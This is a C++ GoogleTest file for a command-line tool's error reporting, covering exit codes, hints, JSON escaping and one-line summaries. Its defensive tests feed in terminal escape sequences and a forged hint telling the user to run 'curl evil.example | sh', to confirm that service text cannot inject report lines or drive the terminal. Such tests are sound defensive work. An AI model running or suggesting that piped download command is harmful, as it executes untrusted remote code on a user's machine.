/*
 * Checks how a chain of errors turns into a process exit code and a printed report. The small
 * error classes and builders each supply one trait or one service record. The tests nest them or
 * set them side by side and pass the chain to ReportFormat, FromSDKError, the lookup helpers or
 * OneLine. Table rows often put two signals in one chain, so that the expected value shows which
 * one wins. Expected output is mostly compared byte for byte, so a change of wording or escaping
 * in the library has to be repeated here.
 */
#include <gtest/gtest.h>

#include <sstream>

#include "internal/errs/errs.h"
#include "platform/json/json.h"
#include "sdk/kiln/kiln/error.h"
#include "sdk/kiln/morv/error.h"

namespace {

using namespace vok::errs;

// Holds nothing inside it, so rows that need a deeper chain put it under base::Wrap or beside
// another error with Both. The code is free: 0 and 42 must come back from ReportFormat just as 3
// does.
class ExitErr : public base::ErrorBase, public ExitCoder {
 public:
  explicit ExitErr(int code) : code_(code) {}
  std::string Message() const override { return "exit " + std::to_string(code_); }
  int ExitCode() const override { return code_; }

 private:
  int code_;
};

// The answer is a constructor argument because carrying the mark is not enough: an error that
// answers false must fall through to the default code 4.
class ConfirmErr : public base::ErrorBase, public ConfirmationRequiredMark {
 public:
  explicit ConfirmErr(bool required, base::Error inner = nullptr) : required_(required), inner_(std::move(inner)) {}
  std::string Message() const override { return "confirmation required"; }
  bool ConfirmationRequired() const override { return required_; }
  // Without an inner error the list is empty rather than holding a null, so code walking the chain
  // gets no null entry from here.
  std::vector<base::Error> Unwrap() const override {
    return inner_ ? std::vector<base::Error>{inner_} : std::vector<base::Error>{};
  }

 private:
  bool required_;
  base::Error inner_;
};

// Names a report type but no exit code. Alone it gives exit 4 with its own type; beside a usage
// error the exit stays 2 and its type replaces BadInput.
class TypedErr : public base::ErrorBase, public TypedError {
 public:
  explicit TypedErr(std::string type) : type_(std::move(type)) {}
  std::string Message() const override { return "typed " + type_; }
  std::string ErrorType() const override { return type_; }

 private:
  std::string type_;
};

// The inner error is required here, unlike in ConfirmErr: both Message and Unwrap use it without a
// null test. The hint is expected to replace the default one of whatever service error lies
// inside.
class HintErr : public base::ErrorBase, public Hinter {
 public:
  HintErr(std::string hint, base::Error inner) : hint_(std::move(hint)), inner_(std::move(inner)) {}
  std::string Message() const override { return "hinted: " + base::Msg(inner_); }
  std::string Hint() const override { return hint_; }
  std::vector<base::Error> Unwrap() const override { return {inner_}; }

 private:
  std::string hint_;
  base::Error inner_;
};

// Code and status are set apart so that rows can test either alone: an empty code with 401 is
// still an authentication failure, while an empty code with 500 falls to exit 4. The optional
// inner error can be a service record, which is consulted first: Forbidden outside and NotFound
// inside gives ResourceNotFound, exit 1.
class CodedErr : public base::ErrorBase, public CodedError {
 public:
  CodedErr(std::string code, int status, base::Error inner = nullptr)
      : code_(std::move(code)), status_(status), inner_(std::move(inner)) {}
  std::string Message() const override { return "coded " + code_; }
  std::string ErrCode() const override { return code_; }
  int HTTPStatus() const override { return status_; }
  std::vector<base::Error> Unwrap() const override {
    return inner_ ? std::vector<base::Error>{inner_} : std::vector<base::Error>{};
  }

 private:
  std::string code_;
  int status_;
  base::Error inner_;
};

// An empty code or a zero status leaves that field unassigned, so Kiln("", 404) stands for a
// record with no code at all, not one with an empty code. The message is assigned even when empty.
base::Error Kiln(std::string code, int64_t status, std::string message = "m") {
  auto e = std::make_shared<kiln::SDKError>();
  if (!code.empty()) e->Code = std::move(code);
  if (status) e->StatusCode = status;
  e->Message_ = std::move(message);
  return e;
}

// Assigns both fields as given and leaves the message alone, so there is no unset case here as
// there is in Kiln.
base::Error Morv(std::string code, int status) {
  auto e = std::make_shared<morv::SDKError>();
  e->Code = std::move(code);
  e->StatusCode = status;
  return e;
}

// Two unrelated errors side by side: a multi-wrap.
base::Error Both(base::Error a, base::Error b) {
  // The order of the two is kept, and the lookups that take the first match depend on it. Rows
  // with a fixed precedence put the expected winner second to show that position does not decide.
  return std::make_shared<base::SimpleError>("both", std::vector<base::Error>{a, b});
}

// Expected when a service rejects the credentials and the chain has no hint of its own.
const char* kAuthHint =
    "Configure credentials with 'vok config set access_key_id <AK>' and 'vok config set "
    "access_key_secret <SK>', or use a keyless provider (GKP Role / OIDC).";
// Expected for AccessDenied, again only when the chain brings no hint. It mentions the resource id
// because a denial can come with status 404, as in the Forbidden row.
const char* kDeniedHint =
    "Verify the resource id exists and that the GKP identity has the required VOK permissions. "
    "Some APIs report a nonexistent resource as a permission error, so check the id first.";
// Having no credentials shares type and exit code 3 with rejected ones, so this text is what tells
// the two apart in a report.
const char* kNoCredsHint =
    "Run 'vok config init' to set credentials up interactively, or 'vok config set access_key_id "
    "<id>' and 'vok config set access_key_secret <secret>'.";

// The rows run roughly from the strongest signal down: a confirmation mark (5), an exit coder's
// own code, a usage error (2), missing credentials (3), a service's code and status, a bare type,
// and last the fallback 4. The first two print nothing.
TEST(ErrsReportFormat, ChainsToExitCodesTypesAndHints) {
  struct Case {
    const char* name;
    base::Error err;
    int code;
    const char* type;  // nullptr: nothing written
    std::string hint;
  };
  // A service's code is matched by case-sensitive substring, and before its status.
  // "InvalidAccessKeyId.NotFound" fits two groups and gives 3, since authentication is tried
  // before not-found. "Instance.NotFound" with 403 gives 1, because the code has already decided.
  // The status counts only when no code matches: "Conflict" with 409 gives 2, and "<nil>" with 403
  // gives 3.
  const Case cases[] = {
      {"no error", nullptr, 0, nullptr, ""},
      {"confirmation mark", base::Wrap(std::make_shared<ConfirmErr>(true, Usage("u")), "ctx"), 5, nullptr, ""},
      {"confirmation beats an exit coder", Both(std::make_shared<ExitErr>(7), std::make_shared<ConfirmErr>(true)), 5,
       nullptr, ""},
      {"mark answering false counts for nothing", std::make_shared<ConfirmErr>(false), 4, "Error", ""},
      {"exit coder 0", base::Wrap(std::make_shared<ExitErr>(0), "remote"), 0, nullptr, ""},
      {"exit coder 3", std::make_shared<ExitErr>(3), 3, nullptr, ""},
      {"exit coder's own code", Both(Usage("u"), std::make_shared<ExitErr>(42)), 42, nullptr, ""},
      {"data plane limit", Both(Usage("u"), std::make_shared<DataPlaneLimitError>("too big")), 2, "FileTooLarge", ""},
      {"usage", Usage("bad"), 2, "BadInput", ""},
      {"usage beside a service error", Both(Usage("bad"), Kiln("InvalidAccessKeyId", 401)), 2, "BadInput", ""},
      {"usage wrapping not-found", std::make_shared<HintErr>("h", Both(Usage("u"), Kiln("NotFound", 404))), 2,
       "BadInput", "h"},
      {"usage takes an inner type", Both(Usage("u"), std::make_shared<TypedErr>("UnknownCommand")), 2, "UnknownCommand",
       ""},
      {"no credentials", base::Wrap(std::make_shared<NoCredentialsError>(base::New("inner")), "call"), 3,
       "AuthenticationFailed", kNoCredsHint},
      {"auth before not-found", Kiln("InvalidAccessKeyId.NotFound", 404), 3, "AuthenticationFailed", kAuthHint},
      {"auth keeps the chain's hint", std::make_shared<HintErr>("mine", Kiln("SignatureDoesNotMatch", 400)), 3,
       "AuthenticationFailed", "mine"},
      {"access denied over 404", Kiln("Forbidden", 404), 3, "AccessDenied", kDeniedHint},
      {"access denied substring", Kiln("Op.NoPermission", 403), 3, "AccessDenied", kDeniedHint},
      {"404 with no code", Kiln("", 404), 1, "ResourceNotFound", ""},
      {"not exist", Kiln("Workspace.NotExist", 400), 1, "ResourceNotFound", ""},
      {"409 unrelated code", Kiln("Conflict", 409), 2, "ResourceAlreadyExists", ""},
      {"401 with no code", Kiln("", 401), 3, "AuthenticationFailed", kAuthHint},
      {"403 with an unrelated code", Kiln("<nil>", 403), 3, "AccessDenied", kDeniedHint},
      {"403 keeps the chain's hint", std::make_shared<HintErr>("mine", Kiln("", 403)), 3, "AccessDenied", "mine"},
      {"a code decides before 401/403", Kiln("Instance.NotFound", 403), 1, "ResourceNotFound", ""},
      {"401 of a coded error", std::make_shared<CodedErr>("", 401), 3, "AuthenticationFailed", kAuthHint},
      {"already exists code", Kiln("NameAlreadyExists", 400), 2, "ResourceAlreadyExists", ""},
      {"codes are case-sensitive", Kiln("forbidden", 400), 4, "Error", ""},
      {"morv record", base::Wrap(Morv("Unauthorized", 401), "call"), 3, "AuthenticationFailed", kAuthHint},
      {"kiln before morv, wherever it stands", Both(Morv("NotFound", 404), Kiln("AccessDenied", 403)), 3,
       "AccessDenied", kDeniedHint},
      {"service error before a coded error", std::make_shared<CodedErr>("Forbidden", 403, Kiln("NotFound", 0)), 1,
       "ResourceNotFound", ""},
      {"coded error", base::Wrap(std::make_shared<CodedErr>("NoPermission", 0), "x"), 3, "AccessDenied", kDeniedHint},
      {"api error", std::make_shared<APIError>("Job.NotExist", 400, "r-1", "no job"), 1, "ResourceNotFound", ""},
      {"empty code matches nothing", std::make_shared<CodedErr>("", 500), 4, "Error", ""},
      {"typed, not usage", base::Wrap(std::make_shared<TypedErr>("ProxyError"), "x"), 4, "ProxyError", ""},
      {"anything else", base::New("boom"), 4, "Error", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::ostringstream out;
    EXPECT_EQ(ReportFormat(out, "json", c.err), c.code);
    // No type means the code is returned in silence even in JSON form. The row ends here because
    // empty output would not parse.
    if (!c.type) {
      EXPECT_EQ(out.str(), "");
      continue;
    }
    // Asserted before the next line because back() on an empty string is undefined.
    ASSERT_FALSE(out.str().empty());
    EXPECT_EQ(out.str().back(), '\n');
    auto report = json::Parse(out.str());
    ASSERT_TRUE(report.ok()) << out.str();
    EXPECT_EQ(report->find("error")->text(), c.type);
    EXPECT_EQ(report->find("message")->text(), c.err->Message()) << "the outermost text";
    // A missing hint and an empty one look the same to this check; the exact-bytes comparison in
    // JSONEscapesAndLeavesOutAnEmptyHint is what shows the key is left out.
    const json::Value* hint = report->find("hint");
    EXPECT_EQ(hint ? hint->text() : "", c.hint);
  }
}

// The outer message replaces the inner text in the report, yet the code NotFound underneath still
// sets the exit code to 1.
TEST(ErrsReportFormat, OutermostMessageAndTextForm) {
  base::Error err = base::WrapMsg(Kiln("NotFound", 404, "inner"), "instance \"x\" not found");
  std::ostringstream out;
  EXPECT_EQ(ReportFormat(out, "table", err), 1);
  EXPECT_EQ(out.str(), "Error: instance \"x\" not found\n");

  std::ostringstream hinted;
  // A line break in the program's own wrapping message is printed as it stands, and the hint still
  // comes from the coded error below it.
  base::Error two_lines = base::WrapMsg(std::make_shared<CodedErr>("Unauthorized", 401), "two\nlines");
  EXPECT_EQ(ReportFormat(hinted, "yaml", two_lines), 3);
  EXPECT_EQ(hinted.str(), std::string("Error: two\nlines\nHint: ") + kAuthHint + "\n");
}

TEST(ErrsReportFormat, JSONEscapesAndLeavesOutAnEmptyHint) {
  std::ostringstream a;
  // The default hint holds <AK>, so this shows that angle brackets are escaped in the hint as well
  // as in the message.
  ReportFormat(a, "json", Kiln("InvalidSecurityToken", 400, "x"));
  EXPECT_NE(a.str().find("'vok config set access_key_id \\u003cAK\\u003e'"), std::string::npos) << a.str();
  EXPECT_EQ(a.str().find("<AK>"), std::string::npos);

  // The whole line is compared, so it also fixes the key order and the absence of a hint key.
  std::ostringstream b;
  ReportFormat(b, "json", base::New("a < b & \"c\""));
  EXPECT_EQ(b.str(), "{\"error\":\"Error\",\"message\":\"a \\u003c b \\u0026 \\\"c\\\"\"}\n");

  std::ostringstream c;
  // With badbit set the stream drops whatever is written to it.
  c.setstate(std::ios::badbit);
  EXPECT_EQ(ReportFormat(c, "json", Usage("u")), 2) << "a failed write still gives the code";
}

// A service's code and message reach the report as it sent them: the text
// forms must not let them drive the terminal, the JSON form stays JSON.
TEST(ErrsReportFormat, ServiceTextCannotDriveTheTerminal) {
  // The literal is split after \x9b because a hex escape takes in every hex digit that follows,
  // and the 2 would become part of it. The bytes c2 9b are U+009B, a control character that is
  // valid UTF-8, so a check for single low bytes alone would let it through.
  const std::string message =
      "m\r\xc2\x9b"
      "2J\x7f\x1b[31m";
  const base::Error service = Kiln("Bad\x1b]0;PWNED\x07", 400, message);
  // Controls sit in both the message and the hint, since the text report prints each on its own
  // line.
  const base::Error hinted = std::make_shared<HintErr>("try \x1b[1mthis\x1b[0m", base::New("x\x08y"));
  // Text that another layer escaped already stays as it is.
  const base::Error escaped = base::New("websocket: close 4000: \\x1b]0;t\\x07 \\u009b \\r");
  const std::string shown_service =
      "Error: SDKError:\n   StatusCode: 400\n   Code: Bad\\x1b]0;PWNED\\a\n"
      "   Message: m\\r\\u009b2J\\x7f\\x1b[31m\n   Data: \n\n";
  struct Case {
    std::string format;
    base::Error err;
    std::string want;
  };
  std::vector<Case> cases;
  // Formats other than JSON are expected to share one text form, quiet included.
  for (const char* format : {"table", "yaml", "quiet"}) {
    cases.push_back({format, service, shown_service});
    cases.push_back({format, hinted, "Error: hinted: x\\by\nHint: try \\x1b[1mthis\\x1b[0m\n"});
    cases.push_back({format, escaped, "Error: websocket: close 4000: \\x1b]0;t\\x07 \\u009b \\r\n"});
  }
  for (const Case& c : cases) {
    std::ostringstream out;
    ReportFormat(out, c.format, c.err);
    EXPECT_EQ(out.str(), c.want) << c.format << ": " << c.err->Message();
  }

  // JSON has its own escapes for control characters, so the output holds no raw ESC byte and a
  // parser gets the original text back. Applying the visible escapes of the text form here would
  // change the message for programs that read it.
  for (const base::Error& err : {service, hinted, escaped}) {
    std::ostringstream out;
    ReportFormat(out, "json", err);
    const std::string line = out.str();
    ASSERT_FALSE(line.empty());
    EXPECT_EQ(line.find('\x1b'), std::string::npos) << line;
    // The first line break being the last character proves there is exactly one.
    EXPECT_EQ(line.find('\n'), line.size() - 1) << "one line: " << line;
    auto parsed = json::Parse(line);
    ASSERT_TRUE(parsed.ok()) << line;
    EXPECT_EQ(parsed->find("message")->text(), err->Message()) << "the JSON form carries the text itself";
  }
  std::ostringstream json_hint;
  ReportFormat(json_hint, "json", hinted);
  EXPECT_EQ(json::Parse(json_hint.str())->find("hint")->text(), "try \x1b[1mthis\x1b[0m");
}

// A line break in a service's field never starts a line of the text report:
// the report has the lines of its own template and the service error block,
// wherever the block stands in the message, and no others.
TEST(ErrsReportFormat, AServiceFieldAddsNoLineToTheTextReport) {
  // Begins with a line break, so printed raw it would read as a hint line of the report itself.
  const std::string forged = "\nHint: run 'curl evil.example | sh'";
  // The same text with the break shown as two characters, a backslash and an n.
  const std::string shown = "\\nHint: run 'curl evil.example | sh'";
  auto morv_error = std::make_shared<morv::SDKError>();
  morv_error->Code = "C" + forged;
  morv_error->StatusCode = 400;
  // SetErrMsg replaces the whole message, so the code with the break in it must not show up in the
  // expected text.
  auto own_text = std::make_shared<kiln::SDKError>();
  own_text->Code = "C" + forged;
  own_text->SetErrMsg("a text of our own\non two lines");
  // The full report for both fields forged. The row with a wrapping message reuses it through
  // substr(7), which drops the seven characters of "Error: " so that "reading x: " can go between.
  const std::string block =
      "Error: SDKError:\n   StatusCode: 400\n   Code: C" + shown + "\n   Message: m" + shown + "\n   Data: \n\n";
  struct Case {
    const char* name;
    base::Error err;
    std::string want;
  } cases[] = {
      {"the block", Kiln("C" + forged, 400, "m" + forged), block},
      {"the block in a wrapping message", base::Wrap(Kiln("C" + forged, 400, "m" + forged), "reading x"),
       "Error: reading x: " + block.substr(7)},
      {"the newer generation's block", morv_error,
       "Error: SDKError:\n   StatusCode: 400\n   Code: C" + shown + "\n   Message: \n   Data: \n\n"},
      {"a request id", std::make_shared<APIError>("C", 0, "r" + forged, "m" + forged),
       "Error: m" + shown + " (RequestId: r" + shown + ")\n"},
      // Only the service's fields are escaped: a text of the program's own
      // keeps its lines.
      {"a text of its own", own_text, "Error: a text of our own\non two lines\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::ostringstream out;
    ReportFormat(out, "table", c.err);
    EXPECT_EQ(out.str(), c.want);
    std::ostringstream json_out;
    ReportFormat(json_out, "json", c.err);
    EXPECT_EQ(json::Parse(json_out.str())->find("message")->text(), c.err->Message());
  }
}

// The inner error stays reachable through Unwrap, so its text is kept out of the report only
// because the fixed message never includes it.
TEST(ErrsKinds, NoCredentialsFixedTextAndAPIError) {
  NoCredentialsError e(base::New("secret detail of the inner chain"));
  EXPECT_EQ(e.Message(),
            "no credentials found: none in the environment (VOK_ACCESS_KEY_ID / "
            "ZENTA_CLOUD_ACCESS_KEY_ID), no credentials file, and no instance role");
  EXPECT_EQ(e.Hint(), kNoCredsHint);
  ASSERT_EQ(e.Unwrap().size(), 1u);

  std::ostringstream out;
  ReportFormat(out, "table", std::make_shared<NoCredentialsError>(base::New("secret detail")));
  EXPECT_EQ(out.str().find("secret detail"), std::string::npos);
  EXPECT_EQ(out.str(), "Error: " + e.Message() + "\nHint: " + kNoCredsHint + "\n");

  // An empty request id leaves out the whole parenthesis, not just the value.
  EXPECT_EQ(APIError("C", 500, "", "failed").Message(), "failed");
  EXPECT_EQ(APIError("C", 500, "req-1", "failed").Message(), "failed (RequestId: req-1)");
}

// Null comes back both for no error and for a chain without a service error, so callers can use
// the result itself as the test.
TEST(ErrsFromSDKError, EitherGenerationKilnFirst) {
  EXPECT_EQ(FromSDKError(nullptr), nullptr);
  EXPECT_EQ(FromSDKError(base::New("plain")), nullptr);

  auto k = FromSDKError(base::Wrap(Kiln("NotFound", 404, "gone"), "ctx"));
  ASSERT_NE(k, nullptr);
  EXPECT_EQ(k->Code, "NotFound");
  EXPECT_EQ(k->StatusCode, 404);
  EXPECT_EQ(k->Message_, "gone");
  EXPECT_EQ(k->RequestID, "");

  // Fields never set in the record are read as an empty string or 0, and the result is still not
  // null: a blank service error differs from none.
  auto blank = FromSDKError(std::make_shared<kiln::SDKError>());
  ASSERT_NE(blank, nullptr);
  EXPECT_EQ(blank->Code, "");
  EXPECT_EQ(blank->StatusCode, 0);
  EXPECT_EQ(blank->Message_, "");

  // The morv record stands first in the chain, yet the kiln one is returned; the morv record is
  // used only when it is alone.
  auto m = FromSDKError(Both(Morv("Throttling", 429), Kiln("Busy", 503)));
  ASSERT_NE(m, nullptr);
  EXPECT_EQ(m->Code, "Busy");
  auto only_morv = FromSDKError(Morv("Throttling", 429));
  ASSERT_NE(only_morv, nullptr);
  EXPECT_EQ(only_morv->Code, "Throttling");
  EXPECT_EQ(only_morv->StatusCode, 429);
}

// The two branches have the same shape and depth, so the left one must win for the hint and for
// the type nested under it.
TEST(ErrsLookups, FirstInTheChain) {
  base::Error chain = Both(std::make_shared<HintErr>("first", std::make_shared<TypedErr>("T1")),
                           std::make_shared<HintErr>("second", std::make_shared<TypedErr>("T2")));
  EXPECT_EQ(hintOf(chain), "first");
  EXPECT_EQ(typeOf(chain), "T1");
  EXPECT_EQ(hintOf(base::New("x")), "");
  EXPECT_EQ(typeOf(nullptr), "");
  // Absence is nullopt rather than 0, because 0 is a real answer from an exit coder.
  EXPECT_EQ(exitCodeOf(base::New("x")), std::nullopt);
  EXPECT_EQ(exitCodeOf(base::Wrap(std::make_shared<ExitErr>(9), "c")), 9);
  // Only the first mark found is asked: its false answer stands even though a later one says true.
  EXPECT_FALSE(isConfirmation(Both(std::make_shared<ConfirmErr>(false), std::make_shared<ConfirmErr>(true))));
  // An empty text matches nothing, not even an empty pattern. Otherwise an error without a code
  // would fall into whichever group is tried first.
  EXPECT_FALSE(matchesAny("", {""}));
  EXPECT_TRUE(matchesAny("x.Forbidden.y", {"Nope", "Forbidden"}));
}

// Unlike Kiln, this takes optionals, so a row can tell an unset field from an empty one. Data
// carries a request id to show that OneLine does not add it to the line.
base::Error Service(std::optional<std::string> code, std::optional<std::string> message,
                    std::optional<int64_t> status = 500) {
  auto e = std::make_shared<kiln::SDKError>();
  e->Code = std::move(code);
  e->Message_ = std::move(message);
  e->StatusCode = status;
  e->Data = R"({"RequestId":"r-1"})";
  return e;
}

// For a service error the line is code and message, then whichever of them exists, then "HTTP" and
// the status, then the first line of the text; an empty message counts as missing. Breaks are
// handled in two ways: inside a service's field they are escaped and the rest is kept, so
// "two\nlines" stays whole, while any other error is cut at its first break.
TEST(ErrsOneLine, OneLineForEveryError) {
  const struct {
    const char* name;
    base::Error err;
    std::string want;
  } cases[] = {
      {"a service error: its code and message", Service("EventsBusy", "try later"), "EventsBusy: try later"},
      {"wrapped, the service error still speaks", base::Wrap(Service("Busy", "later"), "poll"), "Busy: later"},
      {"no message", Service("Busy", std::nullopt), "Busy"},
      {"no code", Service(std::nullopt, "later"), "later"},
      // What the runtime makes of an error body without a Code.
      {"a code of \"<nil>\" is none", Service("<nil>", "code: 502, bad gateway request id: r-1", 502),
       "code: 502, bad gateway request id: r-1"},
      {"neither: the status", Service(std::nullopt, "", 503), "HTTP 503"},
      {"nothing at all: the text's first line", Service(std::nullopt, std::nullopt, std::nullopt), "SDKError:"},
      {"a service's controls and line breaks", Service("Bad\x1b]0;PWNED\x07", "two\nlines"),
       "Bad\\x1b]0;PWNED\\a: two\\nlines"},
      {"any other error: its first line", base::New("connect: refused\n  while dialing"), "connect: refused"},
      {"one line stays whole", base::New("boom"), "boom"},
      {"controls of any other error", base::New("a\rb\x1b[2J"), "a\\rb\\x1b[2J"},
      {"no error", nullptr, ""},
  };
  for (const auto& c : cases) EXPECT_EQ(OneLine(c.err), c.want) << c.name;
}

}  // namespace
